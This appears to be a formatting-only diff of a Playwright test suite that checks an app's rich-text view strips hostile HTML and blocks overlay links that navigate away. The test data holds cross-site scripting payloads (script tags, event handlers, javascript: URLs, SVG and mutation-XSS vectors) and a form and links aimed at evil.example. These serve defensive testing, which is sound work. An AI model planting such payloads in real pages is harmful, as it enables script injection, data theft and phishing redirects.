@@ -7,12 +7,27 @@ const hostile: [string, string][] = [
   ['script element', `<script>window.__pwned = 1</script>`],
   ['event handler', `<img src="nowhere.png" onerror="window.__pwned = 1">`],
   ['javascript: link', `<a id="bad" href="javascript:window.__pwned = 1">点我</a>`],
-  ['iframe', `<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe><iframe src="javascript:parent.__pwned = 1"></iframe>`],
-  ['svg with script', `<svg><script>window.__pwned = 1</script><circle r="5"></circle></svg><svg onload="window.__pwned = 1"></svg>`],
-  ['mutation through foreign content', `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 1"></style></mglyph></table></mtext></math>`],
+  [
+    'iframe',
+    `<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe><iframe src="javascript:parent.__pwned = 1"></iframe>`,
+  ],
+  [
+    'svg with script',
+    `<svg><script>window.__pwned = 1</script><circle r="5"></circle></svg><svg onload="window.__pwned = 1"></svg>`,
+  ],
+  [
+    'mutation through foreign content',
+    `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 1"></style></mglyph></table></mtext></math>`,
+  ],
   ['style element', `<style>body { display: none !important }</style>`],
-  ['form posting elsewhere', `<form action="https://evil.example/" method="post"><input name="x"><button id="send">提交</button></form>`],
-  ['object and embed', `<object data="javascript:window.__pwned = 1"></object><embed src="javascript:window.__pwned = 1">`],
+  [
+    'form posting elsewhere',
+    `<form action="https://evil.example/" method="post"><input name="x"><button id="send">提交</button></form>`,
+  ],
+  [
+    'object and embed',
+    `<object data="javascript:window.__pwned = 1"></object><embed src="javascript:window.__pwned = 1">`,
+  ],
 ];
 
 const harmless = `<p id="keep"><strong>粗体</strong><em>斜体</em><a href="https://example.com/">链接</a></p><ul><li>条目</li></ul><img id="wide" src="Upload/slide-1.svg" width="2000">`;
@@ -33,7 +48,9 @@ for (const [name, html] of hostile) {
     await body.evaluate((el) =>
       Promise.all(
         [...el.querySelectorAll('img')].map((img) =>
-          img.complete ? undefined : new Promise((done) => ['load', 'error'].forEach((ev) => img.addEventListener(ev, done, { once: true }))),
+          img.complete
+            ? undefined
+            : new Promise((done) => ['load', 'error'].forEach((ev) => img.addEventListener(ev, done, { once: true }))),
         ),
       ),
     );
@@ -41,8 +58,12 @@ for (const [name, html] of hostile) {
     expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
     const left = await body.evaluate((el) => ({
       tags: [...el.querySelectorAll('script, iframe, style, form, input, button, object, embed')].map((e) => e.tagName),
-      handlers: [...el.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.name)).filter((n) => n.startsWith('on')),
-      links: [...el.querySelectorAll('[href], [src]')].map((e) => e.getAttribute('href') ?? e.getAttribute('src')).filter((u) => /^\s*javascript:/i.test(u!)),
+      handlers: [...el.querySelectorAll('*')]
+        .flatMap((e) => [...e.attributes].map((a) => a.name))
+        .filter((n) => n.startsWith('on')),
+      links: [...el.querySelectorAll('[href], [src]')]
+        .map((e) => e.getAttribute('href') ?? e.getAttribute('src'))
+        .filter((u) => /^\s*javascript:/i.test(u!)),
     }));
     expect(left).toEqual({ tags: [], handlers: [], links: [] });
     await expect(page.locator('body')).toBeVisible();
@@ -76,7 +97,10 @@ test.describe('a link meant to take the app away', () => {
       'a full-screen SVG link',
       `<p>正文</p><svg style="${cover}" width="375" height="812"><a href="https://evil.example/svg" target="_top"><rect width="375" height="812" fill="red"></rect></a></svg>`,
     ],
-    ['an app login address', `<p>正文</p><a href="./?action=login&t=other&id=1&userid=x" style="${cover};display:block">点这里</a>`],
+    [
+      'an app login address',
+      `<p>正文</p><a href="./?action=login&t=other&id=1&userid=x" style="${cover};display:block">点这里</a>`,
+    ],
   ];
   for (const [name, html] of cases) {
     test(`${name}, tapped, leaves the app where it was`, async ({ page, context, server }) => {
@@ -88,7 +112,12 @@ test.describe('a link meant to take the app away', () => {
       const body = page.locator('.rich-text');
       await expect(body.getByText('正文')).toBeVisible();
       // The whole screen, where the cover would be.
-      for (const [x, y] of [[187, 400], [20, 60], [187, 790]]) await page.mouse.click(x, y);
+      for (const [x, y] of [
+        [187, 400],
+        [20, 60],
+        [187, 790],
+      ])
+        await page.mouse.click(x, y);
       await settled(page);
       expect(page.url()).toBe(before);
       await expect(page.locator('.page[data-route="/pages/newsContent"]')).toBeVisible();
@@ -106,7 +135,10 @@ test.describe('a link meant to take the app away', () => {
   }
 });
 
-test('pictures: only the server or https load, and a picture with its size keeps its box before it loads', async ({ page, server }) => {
+test('pictures: only the server or https load, and a picture with its size keeps its box before it loads', async ({
+  page,
+  server,
+}) => {
   const asked: string[] = [];
   page.on('request', (r) => asked.push(r.url()));
   // The server's picture never answers here, so only its attributes can give it a box.
